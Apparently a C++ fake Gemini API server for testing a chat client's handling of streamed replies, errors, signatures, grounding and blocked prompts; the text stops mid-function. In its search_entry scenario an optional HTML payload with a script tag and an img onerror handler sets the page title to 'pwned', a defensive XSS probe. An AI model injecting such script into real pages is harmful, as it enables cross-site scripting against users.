#include "Scenarios.h"

#include "Png.h"
#include "core/Base64.h"

#include <algorithm>
#include <regex>

namespace kestrel::fake {

namespace {

using nlohmann::json;

// Reads a whole number from the marker and forces it into lo..hi, so size_mb=100 with a limit of
// 64 gives 64. A missing key, text that does not start with a number or a number too large for int
// gives the fallback. Since std::stoi stops at the first other character, "12x" counts as 12.
int intParam(Marker const& marker, char const* key, int fallback, int lo, int hi)
{
    auto it = marker.params.find(key);
    if (it == marker.params.end())
        return fallback;
    try {
        return std::clamp(std::stoi(it->second), lo, hi);
    } catch (...) {
        return fallback;
    }
}

// The model that answers a request for `model`: Google routes the "latest"
// aliases to the current model of their tier and names it in modelVersion.
std::string answeringModel(std::string const& model)
{
    if (model == "gemini-flash-latest")
        return "gemini-3.8-flash";
    if (model == "gemini-pro-latest")
        return "gemini-3.1-pro-preview";
    return model;
}

// Builds the SSE events of one reply.
class Writer {
public:
    // The line end is a parameter because server-sent events may end their lines with CRLF, LF or
    // CR, and a client has to cope with all three.
    Writer(std::string model, std::string eol)
        : m_model(std::move(model))
        , m_eol(std::move(eol))
    {
    }

    // Wraps the parts in one candidate at index 0. With `last` set it adds finishReason STOP, and
    // wrap() then reports the final token counts; an event without it leaves the candidate open.
    json response(json parts, bool last = false) const
    {
        json candidate = { { "content", { { "parts", std::move(parts) }, { "role", "model" } } }, { "index", 0 } };
        if (last)
            candidate["finishReason"] = "STOP";
        return wrap(json::array({ std::move(candidate) }), last);
    }

    json wrap(json candidates, bool last) const
    {
        json out = json::object();
        if (!candidates.is_null())
            out["candidates"] = std::move(candidates);
        out["usageMetadata"] = last ? json { { "promptTokenCount", 8 }, { "candidatesTokenCount", 24 }, { "totalTokenCount", 32 } }
                                    : json { { "promptTokenCount", 8 }, { "totalTokenCount", 8 } };
        out["modelVersion"] = answeringModel(m_model);
        out["responseId"] = "fake-response";
        return out;
    }

    static json text(std::string s) { return { { "text", std::move(s) } }; }

    // dump() without an indent puts the JSON on one line, with newlines inside strings escaped, so
    // a single "data:" line is enough. The second line end makes the blank line that closes the
    // event.
    std::string event(json const& payload) const { return "data: " + payload.dump() + m_eol + m_eol; }

    void add(json const& payload, int delayMs = 0) { m_reply.steps.push_back(Step { event(payload), delayMs }); }
    // The bytes go out as they are, so the caller supplies the "data: " prefix and the closing
    // blank line, or leaves them out on purpose.
    void addRaw(std::string bytes, int delayMs = 0) { m_reply.steps.push_back(Step { std::move(bytes), delayMs }); }

    // Texts, one event each, the last one finishing the candidate.
    void texts(std::vector<std::string> const& pieces, int delayMs = 0)
    {
        // Only the final piece is marked as last, so the client sees one finishReason. An empty
        // list adds no event at all.
        for (size_t i = 0; i < pieces.size(); ++i)
            add(response(json::array({ text(pieces[i]) }), i + 1 == pieces.size()), delayMs);
    }

    std::string const& eol() const { return m_eol; }
    // Moves the steps out, so this must be the last call on a Writer.
    Reply take() { return std::move(m_reply); }

private:
    std::string m_model;
    std::string m_eol;
    Reply m_reply;
};

// Counts from 1 to n. The space at the end of each piece keeps the sentences apart once a client
// has joined them. With n = 0 the list is empty, which error_after uses to fail before any text.
std::vector<std::string> numberedTexts(int n)
{
    std::vector<std::string> out;
    for (int i = 1; i <= n; ++i)
        out.push_back("This is chunk " + std::to_string(i) + " of " + std::to_string(n) + ". ");
    return out;
}

// Searches from the end for the newest user turn and joins its text parts without a separator. A
// turn without a role counts as a user turn. If the newest one has no text, the result is empty
// and older turns are not tried, so a marker from earlier in the conversation does not fire again.
std::string lastUserText(json const& body)
{
    auto const* contents = body.contains("contents") && body["contents"].is_array() ? &body["contents"] : nullptr;
    if (!contents)
        return {};
    for (auto it = contents->rbegin(); it != contents->rend(); ++it) {
        if (!it->is_object() || it->value("role", std::string("user")) != "user")
            continue;
        std::string text;
        if (it->contains("parts") && (*it)["parts"].is_array()) {
            for (auto const& part : (*it)["parts"]) {
                if (part.is_object() && part.contains("text") && part["text"].is_string())
                    text += part["text"].get<std::string>();
            }
        }
        return text;
    }
    return {};
}

// Collects what the server understood of the request, so that a test can check it from the reply
// alone. Absent fields appear with an empty default, which keeps the shape of the summary the same
// for all requests.
json echoSummary(json const& body)
{
    json summary = json::object();
    summary["prompt"] = lastUserText(body);
    // The conditional yields a copy, not a view of the body; binding it to a const reference keeps
    // that copy alive to the end of the function.
    auto const& contents = body.contains("contents") && body["contents"].is_array() ? body["contents"] : json::array();
    summary["contents"] = contents.size();
    json roles = json::array();
    json attachments = json::array();
    for (auto const& content : contents) {
        // Adds one role per turn, an empty string where there is none, so the index of a role is
        // the index of its turn.
        roles.push_back(content.is_object() ? content.value("role", std::string {}) : std::string {});
        if (!content.is_object() || !content.contains("parts") || !content["parts"].is_array())
            continue;
        for (auto const& part : content["parts"]) {
            if (!part.is_object() || !part.contains("inlineData"))
                continue;
            auto const& blob = part["inlineData"];
            // The attachment is decoded to report its real size in bytes: "AAAA" counts as 3. Data
            // that cannot be decoded is reported as null, which differs from a size of 0.
            auto bytes = base64::decode(blob.value("data", std::string {}));
            attachments.push_back({ { "mimeType", blob.value("mimeType", std::string {}) },
                { "bytes", bytes ? json(bytes->size()) : json(nullptr) } });
        }
    }
    summary["roles"] = std::move(roles);
    summary["attachments"] = std::move(attachments);
    // Stays null when the request has no system instruction, so that this can be told from an
    // instruction without text.
    json instruction = nullptr;
    if (body.contains("systemInstruction")) {
        std::string text;
        auto const& parts = body["systemInstruction"].value("parts", json::array());
        for (auto const& part : parts)
            if (part.is_object() && part.contains("text") && part["text"].is_string())
                text += part["text"].get<std::string>();
        instruction = text;
    }
    summary["systemInstruction"] = instruction;
    summary["safetySettings"] = body.value("safetySettings", json::array());
    summary["tools"] = body.value("tools", json::array());
    summary["generationConfig"] = body.value("generationConfig", json::object());
    return summary;
}

// A signature the fake can check when it comes back: made from the bytes it
// signs (FNV-1a), Base64 as the API's are.
std::string signatureOf(std::string_view what, std::string_view bytes)
{
    uint64_t hash = 1469598103934665603ull;
    for (unsigned char c : bytes) {
        hash ^= c;
        hash *= 1099511628211ull;
    }
    return base64::encode("fake-signature/" + std::string(what) + "/" + std::to_string(bytes.size()) + "/" + std::to_string(hash));
}

// The [[image_edit]] scenario: the first request draws a picture; a later one
// finds the picture the model sent in the history, as inline data with the
// signature it came with (and the empty closing part's signature), and draws
// the edited picture, saying what it found.
void imageEdit(Writer& w, json const& body)
{
    auto const& contents = body.contains("contents") && body["contents"].is_array() ? body["contents"] : json::array();
    bool images = false;
    if (auto config = body.find("generationConfig"); config != body.end() && config->is_object())
        if (auto modalities = config->find("responseModalities"); modalities != config->end() && modalities->is_array())
            for (auto const& m : *modalities)
                images = images || m == "IMAGE";
    if (!images) {
        w.texts({ "This request did not ask for images (responseModalities has no IMAGE)." });
        return;
    }
    // The newest image of a model turn, and whether that turn's closing signature came back.
    int turns = 0;
    std::string found;
    std::string problem = "no earlier image in the history";
    for (auto const& content : contents) {
        if (!content.is_object() || content.value("role", std::string()) != "model" || !content.contains("parts"))
            continue;
        ++turns;
        std::string turnImage, turnProblem;
        bool closing = false;
        for (auto const& part : content["parts"]) {
            if (!part.is_object())
                continue;
            auto signature = part.value("thoughtSignature", std::string());
            if (part.contains("inlineData")) {
                auto bytes = base64::decode(part["inlineData"].value("data", std::string()));
                if (!bytes)
                    turnProblem = "the image's data is not Base64";
                else if (signature != signatureOf("image", *bytes))
                    turnProblem = signature.empty() ? "the image came back without its signature" : "the image's signature was changed";
                else
                    turnImage = std::to_string(bytes->size());
            } else if (part.contains("text") && part["text"] == "" && signature == signatureOf("end", "")) {
                closing = true;
            } else if (part.contains("text") && part["text"].is_string()
                && part["text"].get<std::string>().find("/datainsqlitedb/") != std::string::npos) {
                turnProblem = "the image came back as a local link";
            }
        }
        if (!turnImage.empty() && turnProblem.empty() && !closing)
            turnProblem = "the closing part's signature did not come back";
        if (!turnProblem.empty()) {
            problem = turnProblem;
            found.clear();
        } else if (!turnImage.empty()) {
            found = turnImage;
            problem.clear();
        }
    }
    std::string png = makePng(16 + static_cast<uint32_t>(turns), 16);
    std::string intro = !found.empty() ? "Edited: I received the earlier image (" + found + " bytes) with its signature. "
        : turns == 0                   ? "Here is your picture. "
                                       : "I could not edit: " + problem + ". ";
    w.add(w.response(json::array({ Writer::text(intro) })));
    w.add(w.response(json::array({ json { { "inlineData", { { "mimeType", "image/png" }, { "data", base64::encode(png) } } },
        { "thoughtSignature", signatureOf("image", png) } } })));
    w.add(w.response(json::array({ json { { "text", "" }, { "thoughtSignature", signatureOf("end", "") } } }), true));
}

// Sends one kind of Markdown block per event, so no block is split between two events. The doubled
// backslashes reach the client as single ones, as in the LaTeX of the maths part.
void markdownShowcase(Writer& w)
{
    w.texts({
        "# Markdown showcase\n\nA paragraph with **bold**, *italic*, `inline code` and a [link](https://example.com/docs).\n\n",
        "## A table\n\n| Language | Typing | First release |\n|---|---|---|\n| C++ | static | 1985 |\n| Python | dynamic | 1991 |\n\n",
        "## Code\n\n```cpp\n#include <iostream>\nint main() { std::cout << \"hello\\n\"; }\n```\n\n```python\ndef greet(name):\n    return f\"hello {name}\"\n```\n\n",
        "## Maths\n\nInline: $e^{i\\pi} + 1 = 0$, and as a display block:\n\n$$\n\\int_0^1 x^2\\,dx = \\frac{1}{3}\n$$\n\n",
        "## A list\n\n- first item\n- second item with `code`\n  1. nested one\n  2. nested two\n- third item\n",
    });
}

// A long reply of about `bytes` bytes of Markdown: paragraphs, with a list,
// a fenced code block and a table now and then, numbered so that the end can
// be recognised; cut into pieces of about `piece` bytes as a stream would.
std::vector<std::string> longReply(size_t bytes, size_t piece)
{
    // The words are picked by arithmetic instead of at random, so equal arguments give equal text
    // and two runs can be compared.
    static char const* const words[] = { "the", "reply", "streams", "into", "the", "page", "while", "memory", "stays",
        "flat", "and", "every", "block", "is", "drawn", "once", "its", "text", "has", "closed", "model", "token" };
    std::string text;
    // The size is checked before a block is added and blocks are kept whole, so the text passes
    // `bytes` by up to one block, plus the closing line.
    for (size_t block = 0; text.size() < bytes; ++block) {
        // With 22 words in the list, block 1 and i = 2 give (7 + 6) % 22 = 13, the word "is". As 3
        // and 22 share no factor, the 60 words of a paragraph run through the whole list.
        auto word = [&](size_t i) { return std::string(words[(block * 7 + i * 3) % std::size(words)]); };
        // In each run of twelve blocks, number 5 is code, number 9 a table, numbers 2 and 8 are
        // lists and the other eight are paragraphs.
        if (block % 12 == 5) {
            text += "```python\ndef block_" + std::to_string(block) + "(xs):\n    return [x * x for x in xs]\n```\n\n";
        } else if (block % 12 == 9) {
            text += "| block | word | value |\n|---|---|---|\n";
            for (size_t r = 0; r < 4; ++r)
                text += "| " + std::to_string(block) + " | " + word(r) + " | " + std::to_string(block * 10 + r) + " |\n";
            text += "\n";
        } else if (block % 6 == 2) {
            for (size_t r = 0; r < 4; ++r)
                text += "- item " + std::to_string(r + 1) + " of block " + std::to_string(block) + ": " + word(r) + " " + word(r + 1) + "\n";
            text += "\n";
        } else {
            text += "Paragraph " + std::to_string(block) + ".";
            // Every twelfth word is bold, which makes five in a paragraph.
            for (size_t i = 0; i < 60; ++i)
                text += (i % 12 == 0 ? " **" + word(i) + "**" : " " + word(i));
            text += ".\n\n";
        }
    }
    text += "The end of the long reply.\n";
    std::vector<std::string> pieces;
    // A piece of 0 bytes would keep the loop below from advancing.
    piece = std::max<size_t>(piece, 1);
    // Cuts by bytes: 2500 bytes in pieces of 1000 give 1000, 1000 and 500. The generated text is
    // pure ASCII, so no cut can fall inside a character, though it may split a word or a Markdown
    // mark.
    for (size_t at = 0; at < text.size(); at += piece) {
        size_t end = std::min(text.size(), at + piece);
        pieces.push_back(text.substr(at, end - at));
    }
    return pieces;
}

} // namespace

std::optional<Marker> findMarker(json const& requestBody)
{
    // A name, then any number of key=value pairs; a value runs up to the next space or closing
    // bracket and may be empty. "[[text chunks=5 delay_ms=20]]" gives the name "text" and two
    // parameters. A word without "=", as in "[[text chunks]]", keeps the marker from matching.
    // Both patterns are static so that they are compiled only once.
    static std::regex const kMarker(R"(\[\[([A-Za-z0-9_]+)((?:\s+[A-Za-z0-9_]+=[^\s\]]*)*)\s*\]\])");
    static std::regex const kParam(R"(([A-Za-z0-9_]+)=([^\s\]]*))");
    std::string text = lastUserText(requestBody);
    std::smatch match;
    // Finds the first marker in the text; further ones are ignored.
    if (!std::regex_search(text, match, kMarker))
        return std::nullopt;
    Marker marker;
    marker.name = match[1].str();
    // Needs a variable of its own, as the iterator below points into this string and would dangle
    // on a temporary.
    std::string params = match[2].str();
    for (std::sregex_iterator it(params.begin(), params.end(), kParam), end; it != end; ++it)
        marker.params[(*it)[1].str()] = (*it)[2].str();
    return marker;
}

bool isRetiredModel(std::string const& model)
{
    static char const* const kRetired[] = { "gemini-2.0-flash", "gemini-2.0-flash-001", "gemini-2.0-flash-lite",
        "gemini-2.0-flash-lite-001", "gemini-2.0-flash-exp-image-generation", "gemini-2.0-flash-exp",
        "gemini-1.5-flash", "gemini-1.5-pro" };
    return std::find(std::begin(kRetired), std::end(kRetired), model) != std::end(kRetired);
}

json retiredModelBody(std::string const& model)
{
    return json { { "error",
        { { "code", 404 },
            { "message", "models/" + model + " is not found for API version v1beta, or is not supported for generateContent. Call ListModels to see the list of available models and their supported methods." },
            { "status", "NOT_FOUND" } } } };
}

// Covers 404, 429, 500 and 503; any other status gets the body whose code is 400. A caller has to
// send a matching HTTP status itself, since the two are not tied together here.
json errorBody(int status)
{
    switch (status) {
    case 429:
        // The only body with a RetryInfo detail, so the one to use for testing a client that reads
        // the suggested delay, here 22 seconds.
        return json::parse(R"({"error":{"code":429,"message":"You exceeded your current quota, please check your plan and billing details. For more information on this error, head to: https://ai.google.dev/gemini-api/docs/rate-limits.","status":"RESOURCE_EXHAUSTED","details":[{"@type":"type.googleapis.com/google.rpc.QuotaFailure","violations":[{"quotaMetric":"generativelanguage.googleapis.com/generate_content_free_tier_requests","quotaId":"GenerateRequestsPerMinutePerProjectPerModel-FreeTier","quotaDimensions":{"location":"global","model":"gemini-2.0-flash"},"quotaValue":"10"}]},{"@type":"type.googleapis.com/google.rpc.Help","links":[{"description":"Learn more about Gemini API quotas","url":"https://ai.google.dev/gemini-api/docs/rate-limits"}]},{"@type":"type.googleapis.com/google.rpc.RetryInfo","retryDelay":"22s"}]}})");
    case 500:
        return json::parse(R"({"error":{"code":500,"message":"An internal error has occurred. Please retry or report in https://developers.generativeai.google/guide/troubleshooting","status":"INTERNAL","details":[{"@type":"type.googleapis.com/google.rpc.DebugInfo","detail":"[ORIGINAL ERROR] generic::internal: Internal error"}]}})");
    case 503:
        return json::parse(R"({"error":{"code":503,"message":"The model is overloaded. Please try again later.","status":"UNAVAILABLE"}})");
    case 404:
        return json::parse(R"({"error":{"code":404,"message":"Requested entity was not found.","status":"NOT_FOUND"}})");
    default:
        return json::parse(R"({"error":{"code":400,"message":"Request contains an invalid argument.","status":"INVALID_ARGUMENT","details":[{"@type":"type.googleapis.com/google.rpc.BadRequest","fieldViolations":[{"field":"contents","description":"Invalid value at 'contents'."}]}]}})");
    }
}

// Shares code 400 and status INVALID_ARGUMENT with errorBody(400). A client can tell a bad key
// from a bad request by the reason API_KEY_INVALID in the details, or by the message.
json apiKeyInvalidBody()
{
    return json::parse(R"({"error":{"code":400,"message":"API key not valid. Please pass a valid API key.","status":"INVALID_ARGUMENT","details":[{"@type":"type.googleapis.com/google.rpc.ErrorInfo","reason":"API_KEY_INVALID","domain":"googleapis.com","metadata":{"service":"generativelanguage.googleapis.com"}},{"@type":"type.googleapis.com/google.rpc.LocalizedMessage","locale":"en-US","message":"API key not valid. Please pass a valid API key."}]}})");
}

Reply planReply(json const& requestBody, std::string const& model)
{
    auto marker = findMarker(requestBody).value_or(Marker { "default", {} });
    std::string eol = "\r\n";
    if (auto it = marker.params.find("eol"); it != marker.params.end())
        eol = it->second == "lf" ? "\n" : it->second == "cr" ? "\r"
                                                             : "\r\n";
    Writer w(model, eol);
    auto const& name = marker.name;

    if (name == "text") {
        w.texts(numberedTexts(intParam(marker, "chunks", 3, 1, 100000)), intParam(marker, "delay_ms", 0, 0, 600000));
    } else if (name == "long") {
        w.texts(longReply(size_t(intParam(marker, "kb", 1024, 1, 65536)) * 1024, size_t(intParam(marker, "piece", 1000, 1, 1 << 20))));
    } else if (name == "latency") {
        int chunks = intParam(marker, "chunks", 100, 1, 1000000);
        int delay = intParam(marker, "delay_ms", 2, 0, 600000);
        for (int i = 0; i < chunks; ++i) {
            json payload = w.response(json::array({ Writer::text("tick " + std::to_string(i) + " ") }), i + 1 == chunks);
            payload["fakeSentNs"] = "__SENT_NS__";
            w.addRaw(w.event(payload), delay);
        }
        Reply reply = w.take();
        for (auto& step : reply.steps)
            step.stamp = true;
        return reply;
    } else if (name == "markdown") {
        markdownShowcase(w);
    } else if (name == "echo") {
        auto summary = echoSummary(requestBody);
        w.add(w.response(json::array({ Writer::text("## Echo\n\nI received **" + std::to_string(summary["contents"].get<size_t>())
            + "** contents and " + std::to_string(summary["attachments"].size()) + " attachments.\n\n") })));
        w.add(w.response(json::array({ Writer::text("```json\n" + summary.dump(2) + "\n```\n") }), true));
    } else if (name == "image") {
        std::string png = makePng(16, 16);
        w.add(w.response(json::array({ Writer::text("Here is a small picture:") })));
        w.add(w.response(json::array({ json { { "inlineData", { { "mimeType", "image/png" }, { "data", base64::encode(png) } } } } })));
        w.add(w.response(json::array({ Writer::text("A 16x16 gradient.") }), true));
    } else if (name == "image_edit") {
        imageEdit(w, requestBody);
    } else if (name == "signed") {
        // Signatures on every kind of part, the last on an empty closing
        // text part, as Gemini 3 streams them: Base64 of "sig-thought",
        // "sig-text", "sig-code" and "sig-end".
        w.add(w.response(json::array({ json { { "text", "Weighing it." }, { "thought", true }, { "thoughtSignature", "c2lnLXRob3VnaHQ=" } },
            json { { "text", "Signed answer, part one. " }, { "thoughtSignature", "c2lnLXRleHQ=" } } })));
        w.add(w.response(json::array({ json { { "executableCode", { { "language", "PYTHON" }, { "code", "print(6 * 7)\n" } } }, { "thoughtSignature", "c2lnLWNvZGU=" } },
            json { { "codeExecutionResult", { { "outcome", "OUTCOME_OK" }, { "output", "42\n" } } } } })));
        w.add(w.response(json::array({ Writer::text("Part two.") })));
        // trickle_ms: dots every 100 ms for that long before the closing part.
        for (int i = 0, n = intParam(marker, "trickle_ms", 0, 0, 3600000) / 100; i < n; ++i)
            w.add(w.response(json::array({ Writer::text(".") })), 100);
        w.add(w.response(json::array({ json { { "text", "" }, { "thoughtSignature", "c2lnLWVuZA==" } } }), true));
    } else if (name == "big") {
        int mb = intParam(marker, "size_mb", 5, 1, 64);
        int count = intParam(marker, "count", 1, 1, 16);
        std::string png = makePngOfSize(size_t(mb) << 20);
        // The Base64 text needs no JSON escaping: splice it in instead of dumping megabytes.
        std::string event = w.event(w.response(json::array({ Writer::text("Here is a big image (" + std::to_string(png.size()) + " bytes)."),
                                                   json { { "inlineData", { { "mimeType", "image/png" }, { "data", "__BLOB__" } } } } }),
            true));
        event.replace(event.find("__BLOB__"), 8, base64::encode(png));
        for (int i = 0; i < count; ++i)
            w.addRaw(event);
    } else if (name == "grounding") {
        auto grounded = [&](std::string text, json chunks, bool last) {
            json payload = w.response(json::array({ Writer::text(std::move(text)) }), last);
            payload["candidates"][0]["groundingMetadata"] = {
                { "webSearchQueries", json::array({ "euro 2024 final result" }) },
                { "groundingChunks", std::move(chunks) },
            };
            w.add(payload);
        };
        auto web = [](char const* title, char const* uri) { return json { { "web", { { "uri", uri }, { "title", title } } } }; };
        grounded("Spain won Euro 2024, ",
            json::array({ web("uefa.com", "https://example.com/grounding/uefa"), web("bbc.com", "https://example.com/grounding/bbc") }), false);
        grounded("beating England 2-1 in the final.",
            json::array({ web("bbc.com", "https://example.com/grounding/bbc"),
                json { { "retrievedContext", { { "uri", "https://example.com/doc" }, { "title", "doc" } } } },
                web("espn.com", "https://example.com/grounding/espn") }),
            true);
    } else if (name == "code") {
        w.add(w.response(json::array({ Writer::text("Let me compute that."),
            json { { "executableCode", { { "language", "PYTHON" }, { "code", "print(sum(range(10)))\n" } } } } })));
        w.add(w.response(json::array({ json { { "codeExecutionResult", { { "outcome", "OUTCOME_OK" }, { "output", "45\n" } } } } })));
        w.add(w.response(json::array({ Writer::text("The sum is 45.") }), true));
    } else if (name == "thought") {
        w.add(w.response(json::array({ json { { "text", "**Thinking** about the question." }, { "thought", true } }, Writer::text("Answer part one. ") })));
        w.add(w.response(json::array({ json { { "text", "More private thoughts." }, { "thought", true } } })));
        w.add(w.response(json::array({ Writer::text("Answer part two.") }), true));
    } else if (name == "thinking") {
        // Thought summaries first (as with thinkingConfig.includeThoughts),
        // then the answer; the last usageMetadata counts the thoughts.
        int delay = intParam(marker, "delay_ms", 0, 0, 600000);
        auto thought = [](char const* text) { return json { { "text", text }, { "thought", true } }; };
        w.add(w.response(json::array({ thought("**Weighing the question**\nThe user asks for a sum. ") })), 0);
        w.add(w.response(json::array({ thought("Adding the numbers one by one gives 45.") })), delay);
        w.add(w.response(json::array({ Writer::text("The sum of 0 to 9 is ") })), delay);
        json last = w.response(json::array({ Writer::text("**45**.") }), true);
        last["usageMetadata"] = { { "promptTokenCount", 1234 }, { "candidatesTokenCount", 56 }, { "thoughtsTokenCount", 789 }, { "totalTokenCount", 2079 } };
        w.add(last, delay);
    } else if (name == "search_entry") {
        // A grounded reply with Google's Search Suggestions. The rendered
        // content is server-written HTML and CSS; script=1 adds a script that
        // would rename the page if it ever ran.
        std::string rendered = "<style>.container{align-items:center;border-radius:8px;display:flex;font-family:Google Sans,Roboto,sans-serif;font-size:14px;line-height:20px;padding:8px 12px;background-color:#fafafa;box-shadow:0 0 0 1px #0000000f;}"
                               ".chip{display:inline-block;border:solid 1px;border-radius:16px;min-width:14px;padding:5px 16px;text-align:center;user-select:none;margin:0 8px;background-color:#fff;border-color:#d2d2d2;color:#5e5e5e;text-decoration:none;}"
                               ".carousel{overflow:auto;scrollbar-width:none;white-space:nowrap;margin-right:-12px;}"
                               "@media (prefers-color-scheme: dark){.container{background-color:#1f1f1f;box-shadow:0 0 0 1px #ffffff26;}.chip{background-color:#2c2c2c;border-color:#3c4043;color:#fff;}}</style>"
                               "<div class=\"container\"><div class=\"headline\">Google</div><div class=\"carousel\">"
                               "<a class=\"chip\" href=\"https://www.google.com/search?q=euro+2024+final+result&client=app-vertex-grounding\">euro 2024 final result</a>"
                               "<a class=\"chip\" href=\"https://www.google.com/search?q=spain+england+euro+2024&client=app-vertex-grounding\">spain england euro 2024</a>"
                               "</div></div>";
        if (marker.params.contains("script"))
            rendered += "<script>parent.document.title='pwned';document.title='pwned'</script><img src=x onerror=\"parent.document.title='pwned'\">";
        json payload = w.response(json::array({ Writer::text("Spain won Euro 2024, beating England 2-1 in the final.") }), true);
        payload["candidates"][0]["groundingMetadata"] = {
            { "webSearchQueries", json::array({ "euro 2024 final result", "spain england euro 2024" }) },
            { "searchEntryPoint", { { "renderedContent", rendered } } },
            { "groundingChunks", json::array({ json { { "web", { { "uri", "https://example.com/grounding/uefa" }, { "title", "uefa.com" } } } } }) },
        };
        w.add(payload);
    } else if (name == "url_context") {
        // The URL context tool read one address and could not read another.
        w.add(w.response(json::array({ Writer::text("The first page describes the release; ") })));
        json payload = w.response(json::array({ Writer::text("the second one could not be read.") }), true);
        payload["candidates"][0]["urlContextMetadata"] = { { "urlMetadata", json::array({ json { { "retrievedUrl", "https://example.com/release-notes" }, { "urlRetrievalStatus", "URL_RETRIEVAL_STATUS_SUCCESS" } }, json { { "retrievedUrl", "https://example.com/private" }, { "urlRetrievalStatus", "URL_RETRIEVAL_STATUS_ERROR" } } }) } };
        w.add(payload);
    } else if (name == "error") {
        int status = intParam(marker, "status", 400, 400, 599);
        if (status != 429 && status != 500 && status != 503 && status != 404)
            status = 400;
        Reply reply;
        reply.status = status;
        reply.streaming = false;
        reply.contentType = "application/json; charset=UTF-8";
        reply.body = errorBody(status).dump(2) + "\n";
        return reply;
    } else if (name == "refuse_store") {
        // An older proxy that does not know the request field `store`.
        if (requestBody.contains("store")) {
            Reply reply;
            reply.status = 400;
            reply.streaming = false;
            reply.contentType = "application/json; charset=UTF-8";
            reply.body = json { { "error", { { "code", 400 }, { "message", "Invalid JSON payload received. Unknown name \"store\": Cannot find field." }, { "status", "INVALID_ARGUMENT" }, { "details", json::array({ json { { "@type", "type.googleapis.com/google.rpc.BadRequest" }, { "fieldViolations", json::array({ json { { "description", "Invalid JSON payload received. Unknown name \"store\": Cannot find field." } } }) } } }) } } } }.dump(2) + "\n";
            return reply;
        }
        w.texts({ "Sent without store." }, 0);
    } else if (name == "quota") {
        // 429 RESOURCE_EXHAUSTED with a RetryInfo of `delay` (default "22s").
        Reply reply;
        reply.status = 429;
        reply.streaming = false;
        reply.contentType = "application/json; charset=UTF-8";
        json body = errorBody(429);
        if (auto it = marker.params.find("delay"); it != marker.params.end())
            body["error"]["details"][2]["retryDelay"] = it->second;
        reply.body = body.dump(2) + "\n";
        return reply;
    } else if (name == "key_echo") {
        // An error whose text repeats the key the request carried, as some
        // real answers do. The server puts the key in place of kApiKeyToken.
        Reply reply;
        reply.status = 400;
        reply.streaming = false;
        reply.contentType = "application/json; charset=UTF-8";
        reply.body = json { { "error", { { "code", 400 }, { "message", std::string("Invalid API key: ") + kApiKeyToken }, { "status", "INVALID_ARGUMENT" }, { "details", json::array({ json { { "@type", "type.googleapis.com/google.rpc.LocalizedMessage" }, { "locale", "en-US" }, { "message", std::string("Invalid API key: ") + kApiKeyToken } } }) } } } }
                         .dump(2)
            + "\n";
        return reply;
    } else if (name == "cited") {
        // A reply with citationMetadata (one source with a licence, one
        // without) and a finishMessage beside its finishReason.
        std::string reason = marker.params.contains("reason") ? marker.params.at("reason") : std::string("STOP");
        w.add(w.response(json::array({ Writer::text("The quick brown fox jumps over the lazy dog. ") })));
        json last = w.response(json::array({ Writer::text("It is a pangram.") }), true);
        last["candidates"][0]["finishReason"] = reason;
        last["candidates"][0]["finishMessage"] = "The reply ended with reason " + reason + ".";
        last["candidates"][0]["citationMetadata"] = { { "citationSources", json::array({
                                                                               json { { "startIndex", 0 }, { "endIndex", 44 }, { "uri", "https://example.com/pangrams" }, { "license", "CC-BY-4.0" } },
                                                                               json { { "startIndex", 45 }, { "endIndex", 61 }, { "uri", "https://example.com/typing" } },
                                                                           }) } };
        w.add(last);
    } else if (name == "code_many") {
        // Two rounds of code and result in one chunk, the second failing,
        // between texts.
        w.add(w.response(json::array({ Writer::text("Two runs."),
                             json { { "executableCode", { { "language", "PYTHON" }, { "code", "print(1 + 1)\n" } } } },
                             json { { "codeExecutionResult", { { "outcome", "OUTCOME_OK" }, { "output", "2\n" } } } },
                             json { { "executableCode", { { "language", "PYTHON" }, { "code", "print(1 / 0)\n" } } } },
                             json { { "codeExecutionResult", { { "outcome", "OUTCOME_FAILED" }, { "output", "ZeroDivisionError: division by zero\n" } } } },
                             Writer::text("The second run failed.") }),
            true));
    } else if (name == "proxy502") {
        Reply reply;
        reply.status = 502;
        reply.streaming = false;
        reply.contentType = "text/html";
        reply.body = "<html>\r\n<head><title>502 Bad Gateway</title></head>\r\n<body>\r\n<center><h1>502 Bad Gateway</h1></center>\r\n<hr><center>nginx</center>\r\n</body>\r\n</html>\r\n";
        return reply;
    } else if (name == "error_after") {
        int chunks = intParam(marker, "chunks", 2, 0, 100000);
        for (auto const& piece : numberedTexts(chunks))
            w.add(w.response(json::array({ Writer::text(piece) })));
        w.add(errorBody(intParam(marker, "status", 503, 400, 599) == 429 ? 429 : 503));
    } else if (name == "malformed") {
        w.add(w.response(json::array({ Writer::text("Before the bad chunk. ") })));
        w.addRaw("data: {\"candidates\": [ this is not json" + eol + eol);
        w.add(w.response(json::array({ Writer::text("After the bad chunk.") }), true));
    } else if (name == "cut") {
        w.add(w.response(json::array({ Writer::text("The connection drops after this. ") })));
        std::string next = w.event(w.response(json::array({ Writer::text("never completed") })));
        w.addRaw(next.substr(0, next.size() / 2), 20);
        Reply reply = w.take();
        reply.steps.push_back(Step { {}, 20, true });
        return reply;
    } else if (name == "stall") {
        w.add(w.response(json::array({ Writer::text("Waiting... ") })));
        w.add(w.response(json::array({ Writer::text("done.") }), true), intParam(marker, "ms", 5000, 0, 3600000));
    } else if (name == "slow") {
        // A long reply at a slow pace: one chunk every every_ms for `seconds`,
        // the first after first_ms.
        int every = intParam(marker, "every_ms", 500, 1, 600000);
        int seconds = intParam(marker, "seconds", 45, 1, 3600);
        int first = intParam(marker, "first_ms", 0, 0, 3600000);
        int chunks = std::max(1, seconds * 1000 / every);
        for (int i = 0; i < chunks; ++i)
            w.add(w.response(json::array({ Writer::text("slow " + std::to_string(i + 1) + " ") }), i + 1 == chunks), i == 0 ? first : every);
    } else if (name == "blocked") {
        // The prompt is refused: no candidate, the reason in promptFeedback.
        json feedback = { { "blockReason", marker.params.contains("reason") ? marker.params.at("reason") : std::string("SAFETY") },
            { "safetyRatings", json::array({ { { "category", "HARM_CATEGORY_HARASSMENT" }, { "probability", "HIGH" }, { "blocked", true } }, { { "category", "HARM_CATEGORY_HATE_SPEECH" }, { "probability", "NEGLIGIBLE" } } }) } };
        if (marker.params.contains("message"))
            feedback["blockReasonMessage"] = "The prompt was blocked for safety reasons.";
        json payload = w.wrap(nullptr, false);
        payload["promptFeedback"] = std::move(feedback);
        w.add(payload);
    } else if (name == "finish") {
        // `chunks` texts, then the candidate ends with `reason`. MAX_TOKENS
        // ends on a text part as the API does; the other reasons end on a
        // candidate without content, rated and blocked.
        std::string reason = marker.params.contains("reason") ? marker.params.at("reason") : std::string("MAX_TOKENS");
        int chunks = intParam(marker, "chunks", 2, 0, 1000);
        for (auto const& piece : numberedTexts(chunks))
            w.add(w.response(json::array({ Writer::text(piece) })));
